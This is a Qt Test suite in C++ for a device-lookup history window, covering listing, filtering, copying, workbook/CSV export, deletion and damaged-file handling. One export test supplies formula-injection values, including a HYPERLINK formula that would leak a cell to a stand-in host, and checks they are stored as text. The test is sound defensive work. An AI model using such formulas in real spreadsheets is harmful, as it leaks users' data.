/*
 * Drives HistoryWindow through Qt Test against a real HistoryStore kept in a temporary folder,
 * checking listing order, filtering, selection, copying, export, deletion, clearing, and how the
 * window handles a history that cannot be opened or can only be read. Before each slot, init()
 * fills a fresh store with series entries 1 to 3 and keeps them in m_entries newest first, so with
 * no filter list row i shows m_entries[i]; cleanup() drops the store, then its folder, then the
 * clipboard text. Answerer and PathAnswer take over the notice and export-path prompts for as long
 * as they live, so buttons that would ask the user run unattended and record what was asked. cell,
 * serialsShown and selectRows read and drive the list view through the window's form.
 */
#include "app/notice_box.h"
#include "app/widget_text.h"
#include "flows/history/history_csv.h"
#include "flows/history/history_store.h"
#include "flows/history/history_window.h"
#include "tests/flows/history/history_fixture.h"
#include "tests/flows/history/workbook_reader.h"
#include "ui_history_window.h"

#include <QAccessible>
#include <QApplication>
#include <QClipboard>
#include <QDir>
#include <QFile>
#include <QMessageBox>
#include <QPushButton>
#include <QScrollBar>
#include <QSignalSpy>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QToolButton>

using namespace ftq;

namespace {

// Answers every notice with `code` and keeps what was asked.
struct Answerer
{
    // The installed lambda holds this, so each request lands in this object's asked and gets
    // `code` back; the object must stay where it was built while installed.
    explicit Answerer(int code)
    {
        setNoticeAnswerer([this, code](const NoticeRequest &request) {
            asked.push_back(request);
            return code;
        });
    }
    // Installing an empty function ends the takeover whatever was installed before, so scoped
    // Answerers in one test must end before the next one begins, as in clear_onlyAfterYes.
    ~Answerer() { setNoticeAnswerer({}); }

    // Every request, in the order the window raised them, so a test can check both how many
    // notices came and their text and style.
    std::vector<NoticeRequest> asked;
};

// Answers the export dialog with `path` and the file type of `format`, and keeps how often it
// was asked and what it offered.
struct PathAnswer
{
    // The lambda ignores the parent widget and returns the same target on every call; an empty
    // path is what the tests use to stand for a cancelled dialog.
    explicit PathAnswer(QString path, ExportFormat format = ExportFormat::Workbook)
    {
        setExportPathAsker([this, path, format](QWidget *, const QString &suggestedPath) {
            ++asked;
            suggested = suggestedPath;
            return ExportTarget{path, format};
        });
    }
    // Same rule as Answerer's destructor: the asker is emptied, not put back to what it was.
    ~PathAnswer() { setExportPathAsker({}); }

    // Counts calls, so a test can tell a cancelled export from one that never asked.
    int asked = 0;
    // The path the window offered on the last call, checked for its folder and name.
    QString suggested;
};

// The cast assumes a HistoryWindow is passed; an out-of-range row gives an invalid index, whose
// data converts to an empty string rather than failing. Columns used here: 0 time, 1 model, 2
// serial, 3 FaceTime number, 4 masked key.
QString cell(QWidget &window, int row, int column)
{
    auto &form = static_cast<HistoryWindow &>(window).form();
    return form.超级列表框1->model()->index(row, column).data().toString();
}

// Reads column 2 top to bottom, so the result reflects both the sort order and the current filter.
QStringList serialsShown(HistoryWindow &window)
{
    QStringList serials;
    for (int row = 0; row < window.form().超级列表框1->model()->rowCount(); ++row)
        serials << cell(window, row, 2);
    return serials;
}

// Clears first, so the result is exactly `rows`; it selects whole rows without moving the current
// index, and the order given does not matter to what is selected.
void selectRows(HistoryWindow &window, std::initializer_list<int> rows)
{
    QTableView *list = window.form().超级列表框1;
    list->clearSelection();
    for (const int row : rows)
        list->selectionModel()->select(list->model()->index(row, 0),
                                       QItemSelectionModel::Select | QItemSelectionModel::Rows);
}

} // namespace

class HistoryWindowTest : public QObject
{
    Q_OBJECT

private:
    // Held by pointer so cleanup() can delete the folder, and init() make a new one, for every
    // slot.
    std::unique_ptr<QTemporaryDir> m_dir;
    // Reset before m_dir in cleanup(), so the store closes its file before the folder holding it
    // is removed.
    std::unique_ptr<HistoryStore> m_store;
    // Entries as the list shows them, with ids from the store and no replies.
    std::vector<LookupEntry> m_entries; // newest first

private Q_SLOTS:
    // Runs once before the first slot.
    void initTestCase() { testing::obeyFilePermissions(); }

    void init()
    {
        // A new folder per slot, so no test sees another's history file or exported files.
        m_dir = std::make_unique<QTemporaryDir>();
        m_store =
            std::make_unique<HistoryStore>(m_dir->filePath(QStringLiteral("history.sqlite3")));
        // A failed QVERIFY here fails the slot about to run.
        QVERIFY(m_store->isOpen());
        m_entries.clear();
        for (const int n : {1, 2, 3}) {
            LookupEntry entry = testing::seriesEntry(n);
            // The id from add() is what later checks use to find or miss the entry in the store.
            entry.id = m_store->add(entry);
            entry.reply.clear(); // lists carry no replies
            // Inserting at the front turns the add order 1, 2, 3 into 3, 2, 1, matching list rows
            // 0, 1, 2.
            m_entries.insert(m_entries.begin(), entry);
        }
    }

    void cleanup()
    {
        m_store.reset();
        m_dir.reset();
        // Emptied so a copy check in the next slot cannot pass on text left by this one.
        QApplication::clipboard()->clear();
    }

    void lists_newestFirstWithKeysMaskedAndTheNewestSelected()
    {
        HistoryWindow window(*m_store);
        QCOMPARE(serialsShown(window),
                 (QStringList{QStringLiteral("F2LXK0003HG7F"), QStringLiteral("F2LXK0002HG7F"),
                              QStringLiteral("F2LXK0001HG7F")}));
        const LookupEntry &newest = m_entries.front();
        QCOMPARE(cell(window, 0, 0),
                 newest.time.toLocalTime().toString(QStringLiteral("yyyy-MM-dd HH:mm")));
        QCOMPARE(cell(window, 0, 1), newest.model);
        QCOMPARE(cell(window, 0, 3), newest.faceTimeNumber);
        // Only the key's start and end show; the middle is starred in the list.
        QCOMPARE(cell(window, 0, 4), QStringLiteral("KEY********FGH"));
        QCOMPARE(window.form().标签2->text(), QStringLiteral("共 3 条记录"));
        // With a store that opened normally the warning label and the set-aside button stay
        // hidden.
        QVERIFY(window.form().标签3->isHidden());
        QVERIFY(window.form().按钮6->isHidden());
        // The newest entry is ready to be read and copied.
        QCOMPARE(window.form().超级列表框1->selectionModel()->selectedRows(),
                 QModelIndexList{window.form().超级列表框1->model()->index(0, 0)});
        QVERIFY(window.form().编辑框2->toPlainText().contains(newest.serial));
        QVERIFY(window.form().按钮1->isEnabled());
    }

    // A look-up kept while the window is open is one more row at the top: the list is not
    // read again, and the selection, the report shown and what is in view stay.
    void lookupKeptWhileOpen_isOneMoreRowAndNothingElseMoves_data()
    {
        // Rows where the new look-up either passes the current filter or does not; "iphone" keeps
        // it only if matching ignores case, "0002" drops it.
        QTest::addColumn<QString>("filter");
        QTest::addColumn<bool>("shown");
        QTest::newRow("no filter") << QString() << true;
        QTest::newRow("a filter that keeps it") << QStringLiteral("iphone") << true;
        QTest::newRow("a filter that does not") << QStringLiteral("0002") << false;
    }

    void lookupKeptWhileOpen_isOneMoreRowAndNothingElseMoves()
    {
        QFETCH(QString, filter);
        QFETCH(bool, shown);
        // 57 more entries make 60, enough for the list to scroll in a 300-pixel-high window; the
        // look-up below makes 61.
        for (int n = 4; n <= 60; ++n)
            m_store->add(testing::seriesEntry(n));
        HistoryWindow window(*m_store);
        // Shown and exposed so rowAt() and the scroll bar work from real geometry.
        window.resize(960, 300);
        window.show();
        QVERIFY(QTest::qWaitForWindowExposed(&window));
        window.form().编辑框1->setText(filter);
        QTableView *list = window.form().超级列表框1;
        QAbstractItemModel *model = list->model();
        const int lastRow = model->rowCount() - 1;
        // Picking the last row, far from the top, means an insert at row 0 shifts its index by
        // one, so a selection kept by row number rather than by entry would be caught.
        list->selectionModel()->setCurrentIndex(model->index(lastRow, 0),
                                                QItemSelectionModel::ClearAndSelect |
                                                    QItemSelectionModel::Rows);
        list->scrollTo(model->index(lastRow, 0));
        const QString report = window.form().编辑框2->toPlainText();
        const QString selectedSerial = cell(window, lastRow, 2);
        // The serial at the top edge of the viewport, to check later that what is in view did not
        // jump.
        const QString topSerial = cell(window, list->rowAt(0), 2);
        // The unfiltered and "iphone" lists must be scrolled away from the top; the "0002" list
        // may be too short to scroll.
        QVERIFY(list->verticalScrollBar()->value() > 0 || !shown);
        // Spies start before the look-up so they count only what it causes; any modelReset would
        // mean the list was read again.
        QSignalSpy inserted(model, &QAbstractItemModel::rowsInserted);
        QSignalSpy reset(model, &QAbstractItemModel::modelReset);

        // Written straight to the store while the window is open; the window is expected to learn
        // of it without being told.
        recordLookup(*m_store, "NEWKEY0123456789", {"iPhone 15", "SN-NEW", "", "", "+1 555", "9"},
                     "FirstActivateTime", true);

        QCOMPARE(inserted.size(), shown ? 1 : 0);
        QCOMPARE(reset.size(), 0);
        QCOMPARE(model->rowCount(), lastRow + 1 + (shown ? 1 : 0));
        if (shown)
            QCOMPARE(cell(window, 0, 2), QStringLiteral("SN-NEW"));
        const QModelIndexList selected = list->selectionModel()->selectedRows();
        QCOMPARE(selected.size(), 1);
        // The selection follows its entry even though, when shown, its row number grew by one.
        QCOMPARE(cell(window, selected.front().row(), 2), selectedSerial);
        QCOMPARE(window.form().编辑框2->toPlainText(), report);
        // The same serial stays at the top edge, so the view was scrolled by the inserted row's
        // height.
        QCOMPARE(cell(window, list->rowAt(0), 2), topSerial);
        // The total counts 61 even when the filter hides the new row, so the filtered form shows
        // the visible count against the whole.
        QCOMPARE(window.form().标签2->text(),
                 filter.isEmpty()
                     ? QStringLiteral("共 61 条记录")
                     : QStringLiteral("筛选出 %1 条，共 61 条").arg(model->rowCount()));
    }

    // Filtering and clearing the filter keep the selected entries that stay in the list.
    void filter_keepsTheSelectionItStillShows()
    {
        HistoryWindow window(*m_store);
        selectRows(window, {1, 2}); // entries 2 and 1
        window.form().编辑框1->setText(QStringLiteral("0002"));
        QCOMPARE(serialsShown(window), QStringList{QStringLiteral("F2LXK0002HG7F")});
        // Entry 1 is filtered out and drops from the selection, leaving only entry 2.
        QCOMPARE(window.form().超级列表框1->selectionModel()->selectedRows().size(), 1);
        QVERIFY(window.form().编辑框2->toPlainText().contains(QStringLiteral("F2LXK0002HG7F")));
        window.form().编辑框1->clear();
        QCOMPARE(serialsShown(window).size(), 3);
        const QModelIndexList selected =
            window.form().超级列表框1->selectionModel()->selectedRows();
        // Clearing the filter does not bring entry 1 back into the selection: only entry 2, now at
        // row 1, stays selected.
        QCOMPARE(selected.size(), 1);
        QCOMPARE(selected.front().row(), 1);
    }

    void filter_data()
    {
        // Each row matches a different column (model, serial regardless of case, FaceTime number
        // with its space, key) or none; the count label takes its filtered form whenever the text
        // is not empty.
        QTest::addColumn<QString>("text");
        QTest::addColumn<QStringList>("serials");
        QTest::addColumn<QString>("count");
        const QString s1 = QStringLiteral("F2LXK0001HG7F");
        const QString s2 = QStringLiteral("F2LXK0002HG7F");
        const QString s3 = QStringLiteral("F2LXK0003HG7F");
        QTest::newRow("empty") << QString() << QStringList{s3, s2, s1}
                               << QStringLiteral("共 3 条记录");
        QTest::newRow("model") << QStringLiteral("深空黑色 2") << QStringList{s2}
                               << QStringLiteral("筛选出 1 条，共 3 条");
        QTest::newRow("serial, lower case") << QStringLiteral("f2lxk0003") << QStringList{s3}
                                            << QStringLiteral("筛选出 1 条，共 3 条");
        QTest::newRow("FaceTime number") << QStringLiteral("0013 0001") << QStringList{s1}
                                         << QStringLiteral("筛选出 1 条，共 3 条");
        QTest::newRow("key") << QStringLiteral("KEY-2-") << QStringList{s2}
                             << QStringLiteral("筛选出 1 条，共 3 条");
        QTest::newRow("nothing") << QStringLiteral("iPhone 6") << QStringList{}
                                 << QStringLiteral("筛选出 0 条，共 3 条");
    }

    void filter()
    {
        QFETCH(QString, text);
        QFETCH(QStringList, serials);
        QFETCH(QString, count);
        HistoryWindow window(*m_store);
        window.form().编辑框1->setText(text);
        QCOMPARE(serialsShown(window), serials);
        QCOMPARE(window.form().标签2->text(), count);
    }

    // The filter's clear button, which shows once there is a filter, is named for screen
    // readers, and pressing it through its accessible action clears the filter.
    void filterClearButton_namedAndClears()
    {
        HistoryWindow window(*m_store);
        window.show();
        window.form().编辑框1->setText(QStringLiteral("0002"));
        // The clear button appears only once the field holds text, so it is looked up after
        // setText.
        auto *clear = window.form().编辑框1->findChild<QToolButton *>();
        QVERIFY(clear);
        QAccessibleInterface *accessible = QAccessible::queryAccessibleInterface(clear);
        QCOMPARE(accessible->text(QAccessible::Name), QStringLiteral(u"清除筛选"));
        // Pressed through the accessibility interface, the path a screen reader takes, not by a
        // mouse click.
        accessible->actionInterface()->doAction(QAccessibleActionInterface::pressAction());
        // QTRY_VERIFY keeps running the event loop until the field is empty or its timeout passes,
        // so a clear done by a queued event still counts.
        QTRY_VERIFY(window.form().编辑框1->text().isEmpty());
        QCOMPARE(serialsShown(window).size(), 3);
    }

    void selectedEntry_showsItsReportAndCopiesItExactly()
    {
        HistoryWindow window(*m_store);
        window.form().编辑框1->setText(QStringLiteral("0002"));
        selectRows(window, {0});
        // With "0002" as filter, row 0 is entry 2, which is m_entries[1].
        const LookupEntry &entry = m_entries[1];
        // The exact report, including label padding and the trailing "次 \n\n", since the clipboard
        // is compared whole.
        const QString report =
            QStringLiteral("           设备型号：  ") + entry.model +
            QStringLiteral("\n\n       序列号或IMEI：  ") + entry.serial +
            QStringLiteral("\n\n       首次激活日期：  ") + entry.firstActivation +
            QStringLiteral("\n\n   最后刷机激活日期：  ") + entry.lastRestore +
            QStringLiteral("\n\n   FaceTime激活号码：  ") + entry.faceTimeNumber +
            QStringLiteral("\n\n   剩余可用查询次数：  ") + entry.lookupsLeft +
            QStringLiteral("次 \n\n");
        QVERIFY(window.form().编辑框2->toPlainText().contains(report));

        window.form().按钮1->click();
        QCOMPARE(QApplication::clipboard()->text(), report);
        QCOMPARE(window.form().标签2->text(), QStringLiteral("报告已复制到剪贴板"));

        QApplication::clipboard()->clear();
        // Shown and made active before the key press, so Ctrl+C reaches the list as it would for a
        // user.
        window.show();
        window.activateWindow();
        QVERIFY(QTest::qWaitForWindowActive(&window));
        window.form().超级列表框1->setFocus();
        QTest::keyClick(window.form().超级列表框1, Qt::Key_C, Qt::ControlModifier);
        QCOMPARE(QApplication::clipboard()->text(), report);
    }

    // Values of megabytes from a hostile reply: the list and the detail pane show their start,
    // 复制报告 the whole report as kept.
    void hugeValues_shownCutAndCopiedWhole()
    {
        LookupEntry entry = testing::seriesEntry(4);
        // A 2 Mi-character serial and a 300 Ki-character model, far beyond what the list or the
        // detail pane should lay out.
        entry.serial = QString(2 * 1024 * 1024, QLatin1Char('S'));
        entry.model = QString(300 * 1024, QChar(0x578B)); // 型
        entry.key =
            QStringLiteral("KEY-") + QString(200, QLatin1Char('x')) + QStringLiteral("TAIL");
        entry.id = m_store->add(entry);
        QVERIFY(entry.id > 0);
        HistoryWindow window(*m_store);

        const QString serialCell = cell(window, 0, 2);
        // Each listed value is cut to listedValueChars characters, the last one being the ellipsis
        // U+2026.
        QCOMPARE(serialCell.size(), listedValueChars);
        QCOMPARE(serialCell, QString(listedValueChars - 1, QLatin1Char('S')) + QChar(0x2026));
        QCOMPARE(cell(window, 0, 1), QString(listedValueChars - 1, QChar(0x578B)) + QChar(0x2026));
        // A long key is masked as everywhere else, then cut.
        QCOMPARE(cell(window, 0, 4), QStringLiteral("KEY-") +
                                         QString(listedValueChars - 5, QLatin1Char('*')) +
                                         QChar(0x2026));

        const QString detail = window.form().编辑框2->toPlainText();
        // The detail pane stays under 10,000 characters though the serial alone is 2 Mi.
        QVERIFY2(detail.size() < 10000, qPrintable(QString::number(detail.size())));
        QVERIFY(detail.contains(QStringLiteral("SSS") + QChar(0x2026)));
        QVERIFY(detail.contains(entry.faceTimeNumber)); // the lines after a long one still show

        window.form().按钮1->click();
        // The copy is reportText of the kept entry; being longer than the serial shows that no
        // value in it was cut.
        QCOMPARE(QApplication::clipboard()->text(), HistoryWindow::reportText(entry));
        QVERIFY(QApplication::clipboard()->text().size() > entry.serial.size());
    }

    void severalSelected_copiesTheirReportsInListOrder()
    {
        HistoryWindow window(*m_store);
        // Selected as 2, 0 but copied as 0 then 2: the copy follows list order, not the order of
        // selection.
        selectRows(window, {2, 0});
        window.form().按钮1->click();
        QCOMPARE(QApplication::clipboard()->text(),
                 HistoryWindow::reportText(m_entries[0]) + HistoryWindow::reportText(m_entries[2]));
        // With more than one row selected the detail pane shows nothing.
        QVERIFY(window.form().编辑框2->toPlainText().isEmpty());
    }

    void unreadReport_saysSoBesideTheEmptyValues()
    {
        HistoryWindow window(*m_store);
        selectRows(window, {0}); // entry 3: its report could not be read
        // Guards the premise: seriesEntry(3) is kept as an entry whose report was not read.
        QVERIFY(!m_entries[0].reportRead);
        QVERIFY(window.form().编辑框2->toPlainText().endsWith(
            QStringLiteral("本次查询的报告未能读出")));
    }

    void exports_data()
    {
        QTest::addColumn<bool>("selectedOnly");
        QTest::addColumn<QString>("filter");
        // Each export either takes the selection or everything. The "everything" rows set a filter
        // that shows one entry, yet export all three.
        QTest::addColumn<QList<int>>("exported"); // positions in m_entries
        QTest::addColumn<ExportFormat>("format");
        QTest::addColumn<QString>("file");
        for (const ExportFormat format : {ExportFormat::Workbook, ExportFormat::Csv}) {
            const QString ending = format == ExportFormat::Csv ? u".csv"_qs : u".xlsx"_qs;
            QTest::addRow("selection%s", qPrintable(ending))
                << true << QString() << QList<int>{0, 2} << format << u"out"_qs + ending;
            QTest::addRow("everything, whatever the filter%s", qPrintable(ending))
                << false << QStringLiteral("0002") << QList<int>{0, 1, 2} << format
                << u"out"_qs + ending;
        }
    }

    void exports()
    {
        QFETCH(bool, selectedOnly);
        QFETCH(QString, filter);
        QFETCH(QList<int>, exported);
        QFETCH(ExportFormat, format);
        QFETCH(QString, file);
        HistoryWindow window(*m_store);
        window.form().编辑框1->setText(filter);
        if (selectedOnly)
            selectRows(window, {0, 2});
        PathAnswer answer(m_dir->filePath(u"out"_qs), format);
        Answerer notices(1);
        (selectedOnly ? window.form().按钮2 : window.form().按钮3)->click();

        std::vector<LookupEntry> expected;
        for (const int i : exported)
            expected.push_back(m_entries[static_cast<std::size_t>(i)]);
        const QString path = m_dir->filePath(file);
        if (format == ExportFormat::Csv) {
            const QByteArray csv = testing::fileBytes(path);
            // Byte for byte against historyCsv of the expected entries, taken newest first as
            // listed.
            QCOMPARE(csv, historyCsv(expected));
        } else {
            const testing::ReadWorkbook book = testing::readWorkbook(path);
            QVERIFY2(book.error.isEmpty(), qPrintable(book.error));
            // One header row plus one row per entry; column 3 holds the serial.
            QCOMPARE(book.rowCount(), qsizetype(expected.size() + 1));
            for (std::size_t i = 0; i < expected.size(); ++i)
                QCOMPARE(book.cell(int(i) + 1, 3).value.toString(), expected[i].serial);
        }
        // After masking out the user bits, exactly ReadOwner and WriteOwner must remain: the file
        // may carry no group, other or execute permission.
        QCOMPARE(QFileInfo(path).permissions() & ~(QFile::ReadUser | QFile::WriteUser),
                 QFile::ReadOwner | QFile::WriteOwner);
        QCOMPARE(notices.asked.size(), std::size_t(1));
        // Exactly one notice follows a successful export.
        QCOMPARE(toUiText(notices.asked[0].message), QStringLiteral("导出成功！"));
    }

    // The dialog offers a workbook named for today in the user's documents folder.
    void export_offersTodaysWorkbookInTheDocumentsFolder()
    {
        HistoryWindow window(*m_store);
        // The empty path cancels, so nothing is written; only the offered path is checked.
        PathAnswer cancel{QString()};
        window.form().按钮3->click();
        QString documents = QStandardPaths::writableLocation(QStandardPaths::DocumentsLocation);
        // When the documents folder is not a directory, the home folder is expected instead.
        if (!QFileInfo(documents).isDir())
            documents = QDir::homePath();
        QCOMPARE(QFileInfo(cancel.suggested).absolutePath(), QDir(documents).absolutePath());
        QCOMPARE(QFileInfo(cancel.suggested).fileName(),
                 u"查询记录-"_qs + QDate::currentDate().toString(Qt::ISODate) + u".xlsx"_qs);
    }

    // Each value of the workbook is a text cell holding exactly what the window shows of it,
    // whatever a spreadsheet would make of it otherwise; the time is a date cell.
    void exportedWorkbook_holdsWhatTheWindowShows()
    {
        // Values that a spreadsheet could read as formulas (=, +, @), numbers losing leading zeros
        // or digits, or a negative number.
        const struct
        {
            QString serial;
            QString faceTime;
            QString left;
        } crafted[] = {
            {u"=1+1"_qs, u"+8613800138000"_qs, u"0012"_qs},
            {u"=HYPERLINK(\"http://x/?d=\"&B2,\"点击\")"_qs, u"13800138000"_qs, u"-1"_qs},
            {u"356789101234567"_qs, u"@SUM(A1:A9)"_qs, QString()},
        };
        // Entries 10 to 12 sort above entries 1 to 3, giving 6 rows.
        int n = 10;
        for (const auto &c : crafted) {
            LookupEntry entry = testing::seriesEntry(n++);
            // The key also starts with "=", so its exported cell is tested against formula reading
            // too.
            entry.key = u"=KEY-0123456789"_qs;
            entry.serial = c.serial;
            entry.faceTimeNumber = c.faceTime;
            entry.lookupsLeft = c.left;
            QVERIFY(m_store->add(entry) > 0);
        }

        HistoryWindow window(*m_store);
        PathAnswer answer(m_dir->filePath(u"all"_qs));
        Answerer notices(1);
        window.form().按钮3->click();
        const testing::ReadWorkbook book = testing::readWorkbook(m_dir->filePath(u"all.xlsx"_qs));
        QVERIFY2(book.error.isEmpty(), qPrintable(book.error));
        const int rows = window.form().超级列表框1->model()->rowCount();
        QCOMPARE(rows, 6);
        QCOMPARE(book.rowCount(), qsizetype(rows + 1));

        const QStringList labels{u"设备型号："_qs,         u"序列号或IMEI："_qs,
                                 u"首次激活日期："_qs,     u"最后刷机激活日期："_qs,
                                 u"FaceTime激活号码："_qs, u"剩余可用查询次数："_qs};
        for (int row = 0; row < rows; ++row) {
            selectRows(window, {row});
            const QStringList shown = window.form().编辑框2->toPlainText().split(u'\n');
            // Finds the detail line that starts with `label` and returns what follows it; "<not
            // shown>" equals no cell, so a missing line fails the compare.
            const auto shownAfter = [&](const QString &label) {
                for (const QString &line : shown)
                    if (line.trimmed().startsWith(label))
                        return line.trimmed().mid(label.size()).trimmed();
                return u"<not shown>"_qs;
            };
            const testing::WorkbookCell time = book.cell(row + 1, 0);
            // Column 0 is a date cell whose ISO value, reformatted to seconds, must match the time
            // the detail pane shows.
            QCOMPARE(time.type, u"d"_qs);
            QCOMPARE(QDateTime::fromString(time.value.toString(), Qt::ISODate)
                         .toString(u"yyyy-MM-dd HH:mm:ss"_qs),
                     shownAfter(u"查询时间"_qs));
            QCOMPARE(book.cell(row + 1, 1).value.toString(), shownAfter(u"Key"_qs));
            // The workbook key equals both the detail line and the list cell, so it is exported
            // masked.
            QCOMPARE(book.cell(row + 1, 1).value.toString(), cell(window, row, 4));
            for (int value = 0; value < labels.size(); ++value) {
                // Columns 2 to 7 follow the six labels in order.
                const testing::WorkbookCell written = book.cell(row + 1, value + 2);
                QString expected = shownAfter(labels[value]);
                if (value == 5)
                    expected.chop(1); // the window says "97次"
                QCOMPARE(written.value.toString(), expected);
                // A non-empty value must be a string cell ("s"), which keeps "=1+1" from being a
                // formula and "0012" from losing its zeros; an empty value carries no type.
                QCOMPARE(written.type, expected.isEmpty() ? QString() : u"s"_qs);
            }
        }
    }

    void exportCancelledOrFailing_writesNothingOrSaysSo()
    {
        HistoryWindow window(*m_store);
        {
            // Scoped so its empty asker is gone before the unwritable-path asker is installed.
            PathAnswer cancel{QString()};
            Answerer notices(1);
            window.form().按钮3->click();
            QCOMPARE(cancel.asked, 1);
            // A cancelled dialog brings no notice at all.
            QVERIFY(notices.asked.empty());
        }
        // A path into folders that do not exist, so the write fails.
        PathAnswer unwritable(m_dir->filePath(QStringLiteral("no/such/folder/out.csv")));
        Answerer notices(1);
        window.form().按钮3->click();
        QCOMPARE(notices.asked.size(), std::size_t(1));
        QCOMPARE(toUiText(notices.asked[0].message), QStringLiteral("导出失败 请检查保存位置！"));
    }

    void delete_removesTheSelectedEntriesOnly()
    {
        HistoryWindow window(*m_store);
        window.form().编辑框1->setText(QStringLiteral("0002"));
        selectRows(window, {0});
        // 按钮4 deletes the selection, here entry 2, the only row the filter shows.
        window.form().按钮4->click();
        QCOMPARE(serialsShown(window), QStringList());
        window.form().编辑框1->clear();
        QCOMPARE(serialsShown(window),
                 (QStringList{QStringLiteral("F2LXK0003HG7F"), QStringLiteral("F2LXK0001HG7F")}));
        // The entry is gone from the store, not just from the list.
        QVERIFY(!m_store->entry(m_entries[1].id));
        // With its selected row gone, 按钮4 is disabled.
        QVERIFY(!window.form().按钮4->isEnabled());
    }

    void clear_onlyAfterYes()
    {
        HistoryWindow window(*m_store);
        {
            // Answered with 7, after which nothing may be cleared; 6 below clears.
            Answerer no(7);
            window.form().按钮5->click();
            QCOMPARE(no.asked.size(), std::size_t(1));
            // The question must be yes/no with its second button as default.
            QCOMPARE(no.asked[0].style, noticeStyle::yesNo | noticeStyle::defaultSecond);
            QCOMPARE(toUiText(no.asked[0].message),
                     QStringLiteral("确定要清空全部查询记录吗？清空后无法恢复！"));
            QCOMPARE(m_store->entries().size(), std::size_t(3));
        }
        Answerer yes(6);
        window.form().按钮5->click();
        QVERIFY(m_store->entries().empty());
        QCOMPARE(serialsShown(window), QStringList());
        QCOMPARE(window.form().标签2->text(), QStringLiteral("共 0 条记录"));
        // With no entries left, export and clear are both disabled.
        QVERIFY(!window.form().按钮3->isEnabled());
        QVERIFY(!window.form().按钮5->isEnabled());
    }

    // Clearing cannot be undone: Enter on its question answers 否, Escape too.
    void clear_enterOnTheRealQuestionKeepsEverything()
    {
        HistoryWindow window(*m_store);
        window.show();
        for (const Qt::Key key : {Qt::Key_Return, Qt::Key_Enter, Qt::Key_Escape}) {
            QString defaultButton;
            // Posted before the click, it runs inside the question's own event loop: it records
            // which button is default and sends the key. If no modal box shows, defaultButton
            // stays empty and the compare below fails.
            QTimer::singleShot(0, qApp, [key, &defaultButton] {
                auto *box = qobject_cast<QMessageBox *>(QApplication::activeModalWidget());
                if (!box)
                    return;
                for (QAbstractButton *button : box->buttons())
                    if (qobject_cast<QPushButton *>(button)->isDefault())
                        defaultButton = button->text();
                QTest::keyClick(box, key);
            });
            // No Answerer is installed here, so the real question is shown.
            window.form().按钮5->click();
            QCOMPARE(defaultButton.left(1), u"否"_qs);
            QCOMPARE(m_store->entries().size(), std::size_t(3));
        }
    }

    // A file that is no history says why, offers nothing but the way out, and that way out moves
    // it aside as it is and starts a fresh history.
    void historyThatCannotOpen_saysWhyAndSetsTheFileAside()
    {
        const QString path = m_dir->filePath(QStringLiteral("broken/history.sqlite3"));
        QDir().mkpath(QFileInfo(path).absolutePath());
        // 4,000 bytes of text, so the store finds the file present but not a history.
        const QByteArray bytes = QByteArray("key=1234\r\n").repeated(400);
        QFile file(path);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write(bytes);
        file.close();
        HistoryStore broken(path);
        HistoryWindow window(broken);
        window.show();
        QCOMPARE(window.form().标签3->text(),
                 QStringLiteral("查询记录无法打开：记录文件已损坏 新的查询不会被保存 "
                                "报告请在主窗口中复制保存！"));
        QVERIFY(window.form().标签3->isVisible());
        // Every push button but 按钮6 is disabled, so only the way out is offered.
        for (QPushButton *button : window.findChildren<QPushButton *>())
            QVERIFY2(button->isEnabled() == (button == window.form().按钮6),
                     qPrintable(button->objectName()));
        QVERIFY(window.form().按钮6->isVisible());
        QCOMPARE(window.form().按钮6->text(), QStringLiteral("另存旧记录并新建"));

        Answerer notices(1);
        window.form().按钮6->click();
        const QStringList aside =
            QDir(QFileInfo(path).absolutePath())
                .entryList({QStringLiteral("history.old-*.sqlite3")}, QDir::Files);
        // Exactly one file is set aside, and its bytes are unchanged.
        QCOMPARE(aside.size(), 1);
        QCOMPARE(testing::fileBytes(QFileInfo(path).absolutePath() + u'/' + aside.front()), bytes);
        QCOMPARE(notices.asked.size(), std::size_t(1));
        QCOMPARE(toUiText(notices.asked[0].message),
                 QStringLiteral("旧的查询记录已改名为 ") + aside.front() +
                     QStringLiteral(" 留在原文件夹中 已新建查询记录！"));
        QVERIFY(window.form().标签3->isHidden());
        QVERIFY(window.form().按钮6->isHidden());
        QCOMPARE(window.form().标签2->text(), QStringLiteral("共 0 条记录"));
        // Recorded through the same store object, which must now have a fresh file open at the
        // same path, and the window must list it.
        recordLookup(broken, "K", {"iPhone 15", "SN-FRESH", "", "", "", ""}, "", true);
        QCOMPARE(serialsShown(window), QStringList{QStringLiteral("SN-FRESH")});
    }

    // A history that can only be read lists its entries and says why nothing new is kept.
    void readOnlyHistory_listsItsEntriesAndSaysWhy()
    {
        const QString path = m_store->path();
        // The store is closed before its file loses write permission.
        m_store.reset();
        QVERIFY(QFile::setPermissions(path, QFile::ReadOwner));
        HistoryStore store(path);
        HistoryWindow window(store);
        QCOMPARE(serialsShown(window).size(), 3);
        QCOMPARE(window.form().标签2->text(), QStringLiteral("共 3 条记录"));
        QCOMPARE(window.form().标签3->text(),
                 QStringLiteral("查询记录只能查看：没有写入权限 新的查询不会被保存 "
                                "报告请在主窗口中复制保存！"));
        QVERIFY(window.form().按钮6->isHidden());
        // Reading actions stay enabled; 按钮4 and 按钮5, which would change the file, do not.
        QVERIFY(window.form().按钮1->isEnabled());
        QVERIFY(window.form().按钮3->isEnabled());
        QVERIFY(!window.form().按钮4->isEnabled());
        QVERIFY(!window.form().按钮5->isEnabled());
        // Write permission is given back at the end of the slot.
        QFile::setPermissions(path, QFile::ReadOwner | QFile::WriteOwner);
    }

    void openHistoryWindow_bringsTheOpenOneForward()
    {
        QWidget *first = openHistoryWindow(*m_store);
        QVERIFY(first && first->isVisible());
        // A second call while the window is open returns that same window.
        QCOMPARE(openHistoryWindow(*m_store), first);
        first->close();
        // Runs any deleteLater left by close(), so the next call does not meet a window that is
        // closed but not yet destroyed.
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
        QWidget *second = openHistoryWindow(*m_store);
        QVERIFY(second && second->isVisible());
        second->close();
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    }
};

// QTEST_MAIN builds the application and runs every slot; the .moc include is needed because the
// Q_OBJECT class lives in this .cpp.
QTEST_MAIN(HistoryWindowTest)
#include "history_window_test.moc"
